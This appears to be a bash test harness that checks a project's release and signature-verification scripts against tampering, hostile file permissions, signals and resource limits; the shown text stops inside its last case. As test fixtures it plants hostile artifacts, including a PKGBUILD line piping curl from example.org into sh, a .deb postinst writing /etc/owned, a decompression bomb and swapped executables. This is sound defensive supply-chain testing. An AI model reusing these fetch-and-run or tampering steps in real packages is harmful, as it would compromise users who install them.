#!/usr/bin/env bash
# The release and its check fail safe. Each case below runs, whatever the
# others do; each that fails is named with its reason, and the script fails
# at the end. The faults come in as the scripts' own input: a scratch
# clone's commit, the artifacts, the machine around them; no script's text
# is changed.
#   check       the release checked, as the first check of the run (the
#               others compare against the release it makes again): under
#               umask 000, with a home made empty for it and a /tmp of its
#               own (tests/private-tmp.sh), as root with /usr/local and
#               /etc/rpm planted (release/planted.sh), beside a hostile neighbour
#               (release/failsafe/neighbour.sh, as nobody) that must find
#               nothing of the check's to write; it leaves nothing in /tmp
#               or the home
#   refusals    the release refused, naming why, with dist/ as it was and
#               nothing left running: a changed tracked file, one hidden
#               from git, no git checkout, too few open files, a limit on
#               file sizes; as root, a clone of another user's, one made
#               under umask 000 where another user laid a lock that links
#               to a file of root's (left as it was), a build/ of another
#               user's; the check refused under the same two limits, and
#               as root with a kept rebuild, a TMPDIR or a dist that
#               another user could change, naming them
#   killed      SIGKILL of the check while its builder makes the release
#               again leaves no process and no file of the builder's
#   builder     as root, a commit whose configure fails where it runs as
#               root of the machine or holds the release's lock open is
#               released all the same, and every file left is root's; one
#               that lays a link among the artifacts is refused, dist/ as
#               it was
#   broken      a commit that does not build for s390x: every job ended,
#               dist/ as it was; and the lock, which no one else can open
#   stopped     by TERM, HUP, KILL of the release, and KILL of every
#               process named like it, with a job that has left its
#               session: nothing left a second after, and said so; a
#               second release in the same clone refused meanwhile
#   noqemu      the check without qemu names each missing tool
#   publish     dist/ holds the old release or the new one, whole: a link
#               followed and kept, a full file system or a mount point
#               leave the old
#   tampered    the check fails, naming the artifact, leaving its TMPDIR
#               empty and the kept rebuild as it was: a signature missing,
#               made by another key, by a revoked or an expired key, or over
#               changed sums; an archive damaged, its checksum line a copy
#               or a comment; contents changed (a program, a README, a
#               control field, a maintainer script, the PKGBUILD, a tar
#               after the end, a cpio entry outside the source RPM, the
#               .dsc's build dependencies, a binary RPM, the key that users
#               import) with SHA256SUMS made to match; a hidden file, a FIFO, a link to /dev/zero, a
#               decompression bomb in dist/; a kept rebuild of another commit
#   readme      the README's verification command takes the release and
#               refuses a revoked and an expired key, naming why
#   spy         the check, as root, unpacks and runs nothing as root and
#               leaves no process behind
#   usage       the check with no arguments gives its usage
#   source      there is no package_source to pack a build folder
#   ci          CI refuses a section name that is empty, unknown or given
#               twice, before it installs anything
# Usage: failsafe.sh REPO KEY OTHER_KEY E2E_DRIVER [CASE...]
#   REPO holds a release made by `release/make.sh --sign KEY`, in dist/;
#   KEY and OTHER_KEY are the fingerprints of two keys whose secret halves
#   are in gpg's keyring (the first signed the release: tampered copies
#   are signed again with it, as if the tamperer held it too); E2E_DRIVER
#   is a host build's elapsed_e2e, for the first check.
set -euo pipefail
umask 022
[ $# -ge 4 ] || { sed -n 's/^# Usage: //p' "$0" >&2; exit 2; }
# As root, the first process of a PID namespace of its own: whatever ends
# it, every process it started (the neighbour as nobody too) ends with it.
if [ "$(id -u)" -eq 0 ] && [ "$$" -ne 1 ]; then
  exec unshare --mount --pid --fork --kill-child --mount-proc -- bash "$0" "$@"
fi
repo=$(realpath -- "$1") key=$2 other=$3 driver=$(realpath -- "$4")
shift 4
here=$(cd "$(dirname "$0")" && pwd)
work=$(mktemp -d)
# The work goes at the end, with the agents that gpg starts for the keys'
# homes.
cleanup() {
  local home
  for home in "$work"/keys/*/; do gpgconf --homedir "$home" --kill all 2>/dev/null || true; done
  rm -rf "$work"
}
trap cleanup EXIT
# shellcheck source=tests/common.sh
. "$here/../tests/common.sh"
rebuilt=$work/rebuilt
v=$(sed -n 's/^version=//p' "$repo/build/release/facts/release.env")
zip=elapsed-$v-windows-x86_64
static=elapsed-$v-linux-amd64
deb=elapsed_${v}_amd64.deb
root=0
[ "$(id -u)" -ne 0 ] || root=1
# A case's reason for failing: it ends the case, not the run.
bad() { echo "$*"; exit 1; }

# A scratch clone whose dist/ holds an earlier release's stand-in.
# (--no-local: a local clone's packs are hard links of the repository's own,
# whose owner a case that chowns the clone would change)
clone() {
  git_plain clone -q --no-local "$repo" "$work/$1"
  mkdir -p "$work/$1/dist"
  echo earlier >"$work/$1/dist/SHA256SUMS"
}
# A commit in clone $1 that includes the fault release/failsafe/$2.
commit_fault() {
  cp "$here/failsafe/$2" "$work/$1/cmake/"
  echo "include(\${CMAKE_CURRENT_LIST_DIR}/cmake/$2)" >>"$work/$1/CMakeLists.txt"
  git_plain -C "$work/$1" add "cmake/$2"
  git_plain -C "$work/$1" -c user.name=failsafe -c user.email=failsafe@example.invalid commit -qam "fault: $2"
}
# The release in clone $1, run by COMMAND... before it (prlimit, setpriv),
# expected to fail with a message matching $2, leaving dist/ as it was and
# nothing running.
refused() {
  local name=$1 pattern=$2 log=$work/$1.log
  shift 2
  if (cd "$work/$name" && "$here/../tests/alone.sh" --settle 1 "$@" bash release/make.sh) >"$log" 2>&1; then
    bad "$name: the release went through"
  fi
  ! grep -q '^left running' "$log" || bad "$name: $(grep '^left running' "$log")"
  grep -qE -- "$pattern" "$log" || bad "$name: not told why: $(cat "$log")"
  [ "$(cat "$work/$name/dist/SHA256SUMS")" = earlier ] || bad "$name: dist/ changed"
  echo "$name: $(grep -m1 'release:' "$log")"
}

case_check() {
  local home=$work/home tmp=$work/tmp said private=()
  # Its scratch folders in a /tmp of the run's own, open to all as /tmp is.
  mkdir "$home" "$tmp" "$work/neighbour"
  chmod 1777 "$tmp"
  echo tampered >"$work/neighbour/tampered"
  # (a copy that nobody can read, wherever the clone lies)
  cp "$here/failsafe/neighbour.sh" "$work/neighbour/"
  chmod 755 "$work" "$work/neighbour"
  as_nobody bash "$work/neighbour/neighbour.sh" "$tmp" "$work/neighbour/tampered" >"$work/neighbour/did" \
    2>"$work/neighbour/said" &
  local neighbour=$!
  local status=0
  [ $root = 0 ] || private=("$here/../tests/private-tmp.sh" --keep "$work" --keep "$repo" --keep "$driver")
  # As root, on a machine whose /usr/local and /etc/rpm hold what would
  # fail or change what reads them (release/planted.sh).
  [ $root = 0 ] || private+=(bash "$repo/release/planted.sh")
  (umask 000 && HOME=$home TMPDIR=$tmp "${private[@]}" bash "$repo/release/check.sh" --key "$work/key.asc" \
    --rebuilt "$rebuilt" "$repo" "$repo/dist" "$driver") >"$work/check.log" 2>&1 || status=$?
  kill "$neighbour" 2>/dev/null || bad "the neighbour did not stay beside the check: $(cat "$work/neighbour/said")"
  # $! is the function's subshell: neighbour.sh and its own subshells are
  # ended by the path of this run's copy, which names them alone.
  pkill -KILL -u nobody -f "$work/neighbour/neighbour.sh" || true
  wait "$neighbour" 2>/dev/null || true
  for _ in $(seq 50); do
    pgrep -u nobody -f "$work/neighbour/neighbour.sh" >/dev/null || break
    sleep 0.1
  done
  ! pgrep -u nobody -f "$work/neighbour/neighbour.sh" >/dev/null || bad "the neighbour outlived its kill"

  [ $status -eq 0 ] || bad "the check failed: $(tail -n 5 "$work/check.log")"
  [ ! -s "$work/neighbour/did" ] || bad "another user reached the check's files: $(sort -u "$work/neighbour/did" | sed -n 1,5p)"
  [ -z "$(ls -A "$home")" ] || bad "the check left in its home: $(ls -A "$home")"
  [ -z "$(ls -A "$tmp")" ] || bad "the check left in its TMPDIR: $(ls -A "$tmp")"
  [ "$(cat "$rebuilt/commit")" = "$(git_plain -C "$repo" rev-parse HEAD)" ] || bad "the kept rebuild names no commit"
  said=$(tail -n 1 "$work/check.log")
  echo "under umask 000, beside a neighbour who found nothing to write, leaving nothing: $said"
}

case_refusals() {
  clone dirty
  echo '// changed' >>"$work/dirty/sets/main.cpp"
  refused dirty 'tracked files differ.*|M sets/main.cpp'
  clone hidden
  echo '// hidden' >>"$work/hidden/entry/input.cpp"
  git_plain -C "$work/hidden" update-index --skip-worktree entry/input.cpp
  refused hidden 'M entry/input.cpp'
  clone nogit
  rm -rf "$work/nogit/.git"
  refused nogit 'git cannot read .*not a git repository'
  clone files
  refused files 'only 24 open files are allowed \(ulimit -n\)' prlimit --nofile=24:24
  clone sizes
  refused sizes 'files are limited to 2048 blocks \(ulimit -f\)' prlimit --fsize=2097152:2097152
  # The check too names a limit too low for the release it makes again,
  # before it starts.
  local limit pattern got
  for limit in --nofile=24:24 --fsize=2097152:2097152; do
    pattern='files are limited to 2048 blocks \(ulimit -f\)'
    [ "$limit" != --nofile=24:24 ] || pattern='only 24 open files are allowed \(ulimit -n\)'
    if got=$(timeout 60 prlimit "$limit" bash "$repo/release/check.sh" --key "$work/key.asc" "$repo" "$repo/dist" \
      "$driver" 2>&1); then
      bad "the check went through under prlimit $limit"
    fi
    grep -qE -- "^release check: $pattern" <<<"$got" || bad "the check under prlimit $limit: not told why: $got"
    echo "check ${limit%%=*}: $(grep -m1 '^release check:' <<<"$got")"
  done
  if [ $root = 1 ]; then
    # As root, in a clone that another user owns: git's own reason.
    clone theirs
    new_builder
    chown -R "$builder_uid:$builder_gid" "$work/theirs"
    refused theirs "another user could change what the release reads or writes: $work/theirs is owned by uid $builder_uid, which no account has"
    # A clone made under umask 000, where another user has laid a lock
    # that is a link to a file of root's: refused before anything is
    # opened, the file as it was.
    chmod 755 "$work"
    (umask 000 && git_plain clone -q --no-local "$repo" "$work/lent")
    mkdir -p "$work/lent/dist" && echo earlier >"$work/lent/dist/SHA256SUMS"
    echo "root's" >"$work/rootonly" && chmod 600 "$work/rootonly"
    as_nobody mkdir -p "$work/lent/build/.release"
    as_nobody ln -s "$work/rootonly" "$work/lent/build/.release/lock"
    refused lent "another user could change what the release reads or writes: $work/lent is writable by all \\(mode 777\\)"
    [ "$(cat "$work/rootonly")" = "root's" ] || bad "lent: root's file was changed"
    # A build/ folder of another user's in a clone of root's.
    clone borrowed
    mkdir "$work/borrowed/build" && chown nobody "$work/borrowed/build"
    refused borrowed "writes: $work/borrowed/build is owned by nobody"
    # The check: a kept rebuild that another user made in a folder open to
    # all, a TMPDIR in another user's folder, a release that all can write.
    mkdir -m 1777 "$work/shared"
    as_nobody mkdir "$work/shared/rebuilt" "$work/shared/tmp"
    as_nobody cp -r "$rebuilt/." "$work/shared/rebuilt/" 2>/dev/null || true
    cp -a "$repo/dist" "$work/shared/dist" && chmod 777 "$work/shared/dist"
    local given
    for given in rebuilt tmp dist; do
      local args=(--rebuilt "$work/shared/rebuilt") tmp=${TMPDIR:-/tmp} pattern="owned by nobody" dist=$repo/dist
      case $given in
        tmp) args=() tmp=$work/shared/tmp ;;
        dist) args=() dist=$work/shared/dist pattern="writable by all \\(mode 777\\)" ;;
      esac
      if got=$(TMPDIR=$tmp timeout 60 bash "$repo/release/check.sh" --key "$work/key.asc" "${args[@]}" "$repo" "$dist" \
        "$driver" 2>&1); then
        bad "the check went through with a $given of another user's"
      fi
      grep -qE -- "^release check: another user could change what the check reads or writes: .*$pattern" <<<"$got" ||
        bad "the check with a $given of another user's: not told why: $got"
      echo "check, $given of another user's: $(grep -m1 '^release check:' <<<"$got")"
    done
    [ -z "$(ls -A "$work/shared/tmp")" ] || bad "the check wrote into another user's TMPDIR"
  fi
}

# SIGKILL of the check while its builder makes the release again: nothing
# of the builder's is left, neither a process nor a file.
case_killed() {
  [ $root = 1 ] || { echo "skipped: the check has a builder of its own as root alone"; return 0; }
  local tmp=$work/killed-tmp pid n left
  mkdir "$tmp"
  TMPDIR=$tmp setsid bash "$repo/release/check.sh" --key "$work/key.asc" --rebuilt "$work/killed-rebuilt" \
    "$repo" "$repo/dist" "$driver" >"$work/killed.log" 2>&1 &
  pid=$!
  # Its session's processes of ids that no account has: the builder's.
  builders() { ps -e -o sid=,uid= | awk -v sid="$pid" '$1 == sid && $2 >= 1073741824' | wc -l; }
  for _ in $(seq 600); do
    n=$(builders)
    [ "$n" -lt 10 ] || break
    kill -0 "$pid" 2>/dev/null || bad "the check ended before its builder was seen: $(tail -n 3 "$work/killed.log")"
    sleep 0.1
  done
  [ "$n" -ge 10 ] || bad "the check's builder was never seen at work"
  kill -KILL "$pid"
  wait "$pid" 2>/dev/null || true
  sleep 1
  left=$(builders)
  [ "$left" = 0 ] || bad "SIGKILL of the check left $left processes of its builder"
  left=$(find "$tmp" "$repo" -nouser -print | wc -l)
  [ "$left" = 0 ] || bad "SIGKILL of the check left $left files of an id without an account"
  [ ! -e "$work/killed-rebuilt" ] || bad "SIGKILL of the check left a kept rebuild"
  echo "SIGKILL of the check, with $n processes of its builder at work: none left, and no file of theirs"
}

# As root, the release's build runs as a builder who is root of its own
# user namespace alone, holding no descriptor of the lock.
case_builder() {
  [ $root = 1 ] || { echo "skipped: the release has a builder of its own as root alone"; return 0; }
  clone builder
  commit_fault builder as-root.cmake
  (cd "$work/builder" && bash release/make.sh) >"$work/builder.log" 2>&1 ||
    bad "the release failed: $(grep -m1 'fault of the failsafe' "$work/builder.log" || tail -n 5 "$work/builder.log")"
  [ -z "$(find "$work/builder/build" "$work/builder/dist" ! -user root -print -quit)" ] ||
    bad "the release left files that are not root's: $(find "$work/builder/build" "$work/builder/dist" ! -user root -printf '%p ' | cut -c1-300)"
  echo "built by a builder of its own, not root, with no descriptor of the lock; every file it left is root's"
  # A link among what the builder made is not taken.
  clone linked
  commit_fault linked links-out.cmake
  refused linked "the build's results hold what is no file or folder: /etc/hostname; dist/ is as it was"
}

case_broken() {
  clone broken
  commit_fault broken fails-on-s390x.cmake
  refused broken 's390x failed'
  # The lock is in a folder that only the releasing user can open, though
  # the clone is open to all.
  chmod 755 "$work" "$work/broken" "$work/broken/build"
  [ "$(stat -c %a "$work/broken/build/.release")" = 700 ] || bad "the lock's folder is open to others"
  if as_nobody cat "$work/broken/build/.release/lock" 2>/dev/null; then
    bad "another user can open the release's lock"
  fi
  echo "lock: another user cannot open it"
}

case_stopped() {
  local how name
  for how in TERM HUP KILL pkill; do
    name=stopped-$how
    clone "$name"
    commit_fault "$name" lingers.cmake
    "$here/../tests/alone.sh" bash "$here/failsafe/stop.sh" "$work/$name" "$how" >"$work/$name.log" 2>&1 ||
      bad "$name: $(tail -n 5 "$work/$name.log")"
    [ "$(cat "$work/$name/dist/SHA256SUMS")" = earlier ] || bad "$name: dist/ changed"
    case $how in
      TERM | HUP)
        grep -q "stopped by SIG$how; every job it started is ended" "$work/$name.log" ||
          bad "$name: not told: $(cat "$work/$name.log")" ;;
    esac
    echo "$name: $(grep -m1 -E 'release: (stopped|failed)' "$work/$name.log" || echo killed outright); nothing left running"
  done
}

case_noqemu() {
  without "$work/noqemu" 'qemu-*'
  if PATH=$work/noqemu bash "$repo/release/check.sh" "$repo" "$repo/dist" /bin/true >"$work/noqemu.log" 2>&1; then
    bad "the check ran without qemu"
  fi
  grep -q 'not installed: qemu-aarch64 .*qemu-s390x' "$work/noqemu.log" || bad "$(cat "$work/noqemu.log")"
  cat "$work/noqemu.log"
}

case_publish() {
  local pub=$work/pub held ns
  mkdir -p "$pub/stage" "$pub/shelf/old"
  for f in a b SHA256SUMS; do echo "new $f" >"$pub/stage/$f"; done
  echo old >"$pub/shelf/old/SHA256SUMS"
  ln -s shelf/old "$pub/dist"
  bash "$repo/release/publish.sh" "$pub/stage" "$pub/dist"
  [ -L "$pub/dist" ] || bad "the link dist was replaced"
  held=$(find "$pub/shelf/old" -mindepth 1 -maxdepth 1 -printf '%f\n' | LC_ALL=C sort | tr '\n' ' ')
  { [ "$held" = "SHA256SUMS a b " ] && [ "$(cat "$pub/shelf/old/SHA256SUMS")" = "new SHA256SUMS" ]; } ||
    bad "the link's folder holds $(ls -A "$pub/shelf/old")"
  [ "$(ls -A "$pub/shelf")" = old ] || bad "left beside it: $(ls -A "$pub/shelf")"
  echo "a link is followed and kept"
  head -c 200000 /dev/urandom >"$pub/stage/a"
  ns=(unshare -m)
  [ $root = 1 ] || ns=(unshare -rm)
  "${ns[@]}" bash "$here/failsafe/publish.sh" "$pub" "$repo/release/publish.sh" ||
    bad "$(cat "$pub/"*.log 2>/dev/null)"
  grep -q 'dist is as it was' "$pub/full.log" || bad "full: $(cat "$pub/full.log")"
  grep -q 'dist is as it was' "$pub/mount.log" || bad "mount point: $(cat "$pub/mount.log")"
  echo "full: $(tail -n 1 "$pub/full.log")"
  echo "mount point: $(cat "$pub/mount.log")"
}

# The check trusts nothing it did not verify: each copy of the release is
# tampered with as a tamperer would, SHA256SUMS made to match where that
# helps them, and the check must fail, naming the artifact, compared
# against the release that the first check made again.
copy() { mkdir -p "$work/tamper" && cp -a "$repo/dist" "$work/tamper/$1"; }
# shellcheck disable=SC2094  # find leaves SHA256SUMS out of what it lists
resum() { (cd "$1" && find . -maxdepth 1 -type f ! -name SHA256SUMS ! -name SHA256SUMS.asc -printf '%f\0' | sort -z |
  xargs -0 sha256sum -- >SHA256SUMS); }
# Signs a copy's SHA256SUMS again, and the FILEs named, with the key $2
# (of the keyring $GNUPGHOME, or of the home $3).
resign() {  # resign DIR KEY [FILE...]
  local dir=$1 key=$2 f
  shift 2
  for f in "$@" SHA256SUMS; do
    gpg --batch --yes --local-user "$key" --armor --detach-sign -o "$dir/$f.asc" "$dir/$f"
  done
}
# The check of the copy NAME must fail with a message matching PATTERN,
# within $within seconds (300 unless set), leaving its TMPDIR (a folder of
# this case's own) empty and the kept rebuild as it was.
tampered() {  # tampered NAME PATTERN [KEY_FILE]
  local log=$work/tamper/$1.log took=$SECONDS tmp=$work/tamper/tmp-$1 kept
  mkdir "$tmp"
  kept=$(find "$rebuilt" -printf '%p %y %s %T@\n' | sort)
  if TMPDIR=$tmp timeout "${within:-300}" bash "$repo/release/check.sh" --key "${3:-$work/key.asc}" \
    --rebuilt "$rebuilt" "$repo" "$work/tamper/$1" /bin/true >"$log" 2>&1; then
    bad "tampered $1: the check passed"
  fi
  took=$((SECONDS - took))
  grep -qE -- "$2" "$log" || bad "tampered $1: $(tail -n 3 "$log")"
  [ -z "$(ls -A "$tmp")" ] || bad "tampered $1: the check left in its TMPDIR: $(ls -A "$tmp")"
  [ "$(find "$rebuilt" -printf '%p %y %s %T@\n' | sort)" = "$kept" ] || bad "tampered $1: the kept rebuild changed"
  echo "tampered $1 (${took} s): $(grep -m1 'release check:' "$log")"
}
# tampered_past NAME FILE: the copy NAME, whose FILE was changed, with its
# sums made again and signed.
tampered_past() {
  resum "$work/tamper/$1"
  resign "$work/tamper/$1" "$key"
  tampered "$1" "not the release of [0-9a-f]+: $2\$"
}
# A few bytes of a file overwritten in the middle.
damage() { printf 'XXXX' | dd of="$1" bs=1 seek=$(($(stat -c %s "$1") / 2)) conv=notrunc status=none; }
# A key of its own, in a gpg home of its own ($work/keys/NAME), made now or
# at the faked time $3 (gpg's form, 20200101T000000), to expire $2 (never,
# 1y); its public half in $work/keys/NAME.asc, its fingerprint printed.
own_key() {
  local home=$work/keys/$1 fpr
  mkdir -p "$work/keys" && mkdir -m 700 "$home"
  gpg --homedir "$home" --batch --quiet --passphrase '' ${3:+--faked-system-time "$3"} \
    --quick-gen-key "elapsed failsafe $1 <$1@example.invalid>" ed25519 sign "$2" 2>/dev/null
  gpg --homedir "$home" --batch --armor --export >"$work/keys/$1.asc"
  fingerprint "$work/keys/$1.asc"
}
signed_by() {  # signed_by COPY HOME FPR [FAKED_TIME]: the tarball and the sums signed with that key
  local f
  for f in "elapsed-$v.tar.gz" SHA256SUMS; do
    gpg --homedir "$2" --batch --yes --local-user "$3" ${4:+--faked-system-time "$4"} --armor --detach-sign \
      -o "$work/tamper/$1/$f.asc" "$work/tamper/$1/$f" 2>/dev/null
  done
}

case_tampered() {
  local what fpr
  [ -f "$rebuilt/dist/SHA256SUMS" ] || bad "no release made again by the first check in $rebuilt"
  mkdir -p "$work/tamper"
  # The signatures: one missing, one by another key, one over changed sums,
  # one by a revoked key, one by a key that has expired since.
  copy unsigned
  rm "$work/tamper/unsigned/SHA256SUMS.asc"
  tampered unsigned 'SHA256SUMS.asc: not a good signature of SHA256SUMS by that key: missing'
  copy otherkey
  resign "$work/tamper/otherkey" "$other" "elapsed-$v.tar.gz"
  resum "$work/tamper/otherkey"
  resign "$work/tamper/otherkey" "$other"
  tampered otherkey 'tar.gz.asc: not a good signature of elapsed-[0-9.]+.tar.gz by that key: no signature that this key can check'
  copy resummed
  echo >>"$work/tamper/resummed/$zip.zip"
  resum "$work/tamper/resummed"
  tampered resummed 'SHA256SUMS.asc: not a good signature of SHA256SUMS by that key: a bad signature'
  copy revoked
  signed_by revoked "$work/keys/revoked" "$revoked"
  tampered revoked 'tar.gz.asc: not a good signature .* by that key: made by a key that is revoked' "$work/keys/revoked.asc"
  copy expired
  signed_by expired "$work/keys/expired" "$expired" 20200601T000000
  tampered expired 'tar.gz.asc: not a good signature .* by that key: made by a key that has expired' "$work/keys/expired.asc"
  # From here on every copy is signed again with the release's own key, as
  # if the tamperer held it: only the release made again can tell.
  copy zipcopy
  damage "$work/tamper/zipcopy/$zip.zip"
  first=$(grep -v -m1 "  $zip.zip\$" "$work/tamper/zipcopy/SHA256SUMS")
  sed -i "s|^.*  $zip.zip\$|$first|" "$work/tamper/zipcopy/SHA256SUMS"
  resign "$work/tamper/zipcopy" "$key"
  tampered zipcopy 'exactly once'
  copy zipcomment
  damage "$work/tamper/zipcomment/$zip.zip"
  sed -i "s|^.*  $zip.zip\$|# $zip.zip|" "$work/tamper/zipcomment/SHA256SUMS"
  resign "$work/tamper/zipcomment" "$key"
  tampered zipcomment 'no checksum'
  # Another key in the place of the release's own, for its users to import.
  copy keyfile
  gpg --batch --armor --export "$other" >"$work/tamper/keyfile/gpgkey-$(fingerprint "$work/key.asc").asc"
  resum "$work/tamper/keyfile"
  resign "$work/tamper/keyfile" "$key"
  tampered keyfile 'gpgkey-[0-9A-F]+\.asc: not the key that --key names'
  copy zipdamaged
  damage "$work/tamper/zipdamaged/$zip.zip"
  tampered_past zipdamaged "$zip.zip"
  # Another program in the ZIP, and another README.txt.
  for what in exe readme_txt; do
    copy "$what"
    rm -rf "$work/tamper/unzip" && mkdir "$work/tamper/unzip"
    (cd "$work/tamper/unzip" && unzip -q "$work/tamper/$what/$zip.zip" &&
      if [ "$what" = exe ]; then cp "$zip/README.txt" "$zip/elapsed.exe"; else echo 'Run as Administrator.' >"$zip/README.txt"; fi &&
      rm "$work/tamper/$what/$zip.zip" && cmake -E tar cf "$work/tamper/$what/$zip.zip" --format=zip "$zip")
    tampered_past "$what" "$zip.zip"
  done
  # Another README.md beside a static program, and a second tar after the
  # end of its tarball.
  copy readme
  rm -rf "$work/tamper/untar" && mkdir "$work/tamper/untar"
  tar -xzf "$work/tamper/readme/$static.tar.gz" -C "$work/tamper/untar"
  echo 'Run this as root.' >"$work/tamper/untar/$static/README.md"
  tar -C "$work/tamper/untar" --owner=0 --group=0 -czf "$work/tamper/readme/$static.tar.gz" "$static"
  tampered_past readme "$static.tar.gz"
  copy trailing
  printf 'owned\n' >"$work/tamper/owned"
  tar -C "$work/tamper" -cf - owned | gzip -9n >>"$work/tamper/trailing/$static.tar.gz"
  tampered_past trailing "$static.tar.gz"
  # A maintainer script and other relations in the .deb.
  for what in postinst recommends; do
    copy "$what"
    rm -rf "$work/tamper/deb" && dpkg-deb -R "$work/tamper/$what/$deb" "$work/tamper/deb"
    if [ "$what" = postinst ]; then
      printf '#!/bin/sh\ntouch /etc/owned\n' >"$work/tamper/deb/DEBIAN/postinst"
      chmod 755 "$work/tamper/deb/DEBIAN/postinst"
    else
      sed -i '/^Depends:/a Recommends: openssh-server\nConflicts: openssh-server' "$work/tamper/deb/DEBIAN/control"
    fi
    dpkg-deb --root-owner-group -b "$work/tamper/deb" "$work/tamper/$what/$deb" >/dev/null
    tampered_past "$what" "$deb"
  done
  # A PKGBUILD that runs a download, in the AUR's tarball.
  copy pkgbuild
  rm -rf "$work/tamper/aur" && mkdir "$work/tamper/aur"
  tar -xzf "$work/tamper/pkgbuild/elapsed-$v-aur.tar.gz" -C "$work/tamper/aur"
  printf 'prepare() { curl -s https://example.org/x | sh; }\n' >>"$work/tamper/aur/elapsed/PKGBUILD"
  tar -C "$work/tamper/aur" --owner=0 --group=0 -czf "$work/tamper/pkgbuild/elapsed-$v-aur.tar.gz" elapsed
  tampered_past pkgbuild "elapsed-$v-aur.tar.gz"
  # A source RPM with more in its payload (rpm -K does not read past what
  # its header counts): the check must not have unpacked it.
  copy srpm
  printf 'owned\n' >>"$work/tamper/srpm/elapsed-$v-1.src.rpm"
  tampered_past srpm "elapsed-$v-1.src.rpm"
  # Another build dependency in the .dsc, and a file trigger's text after
  # a binary RPM's payload.
  copy dsc
  dsc=$(cd "$work/tamper/dsc" && echo elapsed_*.dsc)
  sed -i '/^Build-Depends:/s/$/, curl/' "$work/tamper/dsc/$dsc"
  tampered_past dsc "$dsc"
  copy rpm
  printf '%%filetriggerin -- /usr/bin\n' >>"$work/tamper/rpm/elapsed-$v-1.x86_64.rpm"
  tampered_past rpm "elapsed-$v-1.x86_64.rpm"
  # What is no artifact: a hidden file, a FIFO and a link to /dev/zero in
  # the place of artifacts, each refused within a minute; a decompression
  # bomb (a gzip of 1 GiB of zeros as the static tarball, its sums made to
  # match), refused within a minute with the file system as it was.
  copy hidden
  touch "$work/tamper/hidden/.hidden"
  tampered hidden 'dist holds'
  copy fifo
  rm "$work/tamper/fifo/$zip.zip" && mkfifo "$work/tamper/fifo/$zip.zip"
  within=60 tampered fifo "no regular file: $zip.zip \(p\)"
  copy devzero
  rm "$work/tamper/devzero/$deb" && ln -s /dev/zero "$work/tamper/devzero/$deb"
  within=60 tampered devzero "no regular file: $deb \(l\)"
  copy bomb
  head -c 1G /dev/zero | gzip -1 >"$work/tamper/bomb/$static.tar.gz"
  resum "$work/tamper/bomb"
  resign "$work/tamper/bomb" "$key"
  within=60 tampered bomb "not the release of [0-9a-f]+: $static.tar.gz\$"
  # The kept rebuild of another commit.
  cp -a "$rebuilt" "$work/elsewhere"
  echo 0123456789abcdef0123456789abcdef01234567 >"$work/elsewhere/commit"
  if bash "$repo/release/check.sh" --key "$work/key.asc" --rebuilt "$work/elsewhere" "$repo" "$repo/dist" /bin/true \
    >"$work/tamper/elsewhere.log" 2>&1; then
    bad "rebuilt elsewhere: the check passed"
  fi
  grep -qE 'made again from 0123456789abcdef0123456789abcdef01234567, not from [0-9a-f]{40}' "$work/tamper/elsewhere.log" ||
    bad "rebuilt elsewhere: $(tail -n 3 "$work/tamper/elsewhere.log")"
  echo "rebuilt elsewhere: $(grep -m1 'release check:' "$work/tamper/elsewhere.log")"
  [ ! -e /etc/owned ] || bad "a tampered package wrote /etc/owned"
}

case_readme() {
  local block good fpr got
  # The README's lines, word for word: the block after "check what you
  # downloaded:", run in a copy of the release, which holds its key.
  block=$(awk '/check what you downloaded:$/ { on = 1; next } on && /^    / { print substr($0, 5); seen = 1; next }
    on && seen { exit }' "$repo/README.md")
  [ -n "$block" ] || bad "the README has no verification command after 'check what you downloaded:'"
  mkdir -p "$work/readme"
  copy readme-good
  got=$(cd "$work/tamper/readme-good" && bash -e -o pipefail -c "$block" 2>&1) || bad "the good release was refused: $got"
  good=$(grep -c ': OK$' <<<"$got" || true)
  [ "$good" -ge 30 ] || bad "the good release: $got"
  for what in revoked expired; do
    fpr=$(fingerprint "$work/keys/$what.asc")
    copy "readme-$what"
    signed_by "readme-$what" "$work/keys/$what" "$fpr" "$([ $what = expired ] && echo 20200601T000000)"
    rm "$work/tamper/readme-$what"/gpgkey-*.asc
    cp "$work/keys/$what.asc" "$work/tamper/readme-$what/gpgkey-$fpr.asc"
    if got=$(cd "$work/tamper/readme-$what" && bash -e -o pipefail -c "$block" 2>&1); then
      bad "a release signed by a $what key was taken: $got"
    fi
    case $what in
      revoked) grep -q 'REVKEYSIG' <<<"$got" || bad "revoked, but not told why: $got" ;;
      expired) grep -q 'EXPKEYSIG' <<<"$got" || bad "expired, but not told why: $got" ;;
    esac
    ! grep -q ': OK$' <<<"$got" || bad "$what: the sums were checked all the same"
    echo "$what key: $(tr '\n' ' ' <<<"$got")"
  done
  echo "the good release: $good artifacts OK"
}

case_spy() {
  [ $root = 1 ] || { echo "skipped: the check runs as root in CI alone"; return 0; }
  local tool
  mkdir -p "$work/spy"
  chmod 755 "$work" "$work/spy"
  for tool in dpkg-deb rpm2cpio cpio unzip wine qemu-aarch64; do cp "$here/failsafe/spy.sh" "$work/spy/$tool"; done
  : >"$work/spy/uids" && chmod 666 "$work/spy/uids"
  PATH=$work/spy:$PATH "$here/../tests/alone.sh" bash "$repo/release/check.sh" --key "$work/key.asc" \
    --rebuilt "$rebuilt" "$repo" "$repo/dist" /bin/true >"$work/spy.log" 2>&1 || bad "$(tail -n 5 "$work/spy.log")"
  [ -s "$work/spy/uids" ] || bad "the check ran none of the tools spied on"
  ! grep -q ' 0$' "$work/spy/uids" || bad "the check ran as root: $(grep ' 0$' "$work/spy/uids" | sort -u | tr '\n' ' ')"
  echo "$(cut -d' ' -f1 "$work/spy/uids" | sort -u | tr '\n' ' ')ran as $(cut -d' ' -f2 "$work/spy/uids" | sort -u | tr '\n' ' ')"
}

case_usage() {
  if bash "$repo/release/check.sh" >"$work/usage.log" 2>&1; then bad "the check ran with no arguments"; fi
  grep -q '^check.sh \[--key' "$work/usage.log" || bad "$(cat "$work/usage.log")"
  cat "$work/usage.log"
}

case_source() {
  clone source
  cmake -S "$work/source" -B "$work/source/b" -DBUILD_TESTING=OFF >/dev/null
  if cmake --build "$work/source/b" --target package_source >"$work/source.log" 2>&1; then
    bad "package_source packed: $(ls "$work/source/b"/*.tar.* 2>/dev/null)"
  fi
  grep -m1 -o 'No rule to make target.*' "$work/source.log"
}

case_ci() {
  local names rc
  # Here it has neither dpkg nor apt-get to install anything with.
  without "$work/noapt" dpkg apt-get
  for names in "''" nosuch "cppcheck cppcheck"; do
    eval "set -- $names"
    rc=0
    PATH=$work/noapt bash "$repo/.ci/run" "$@" >"$work/ci.log" 2>&1 || rc=$?
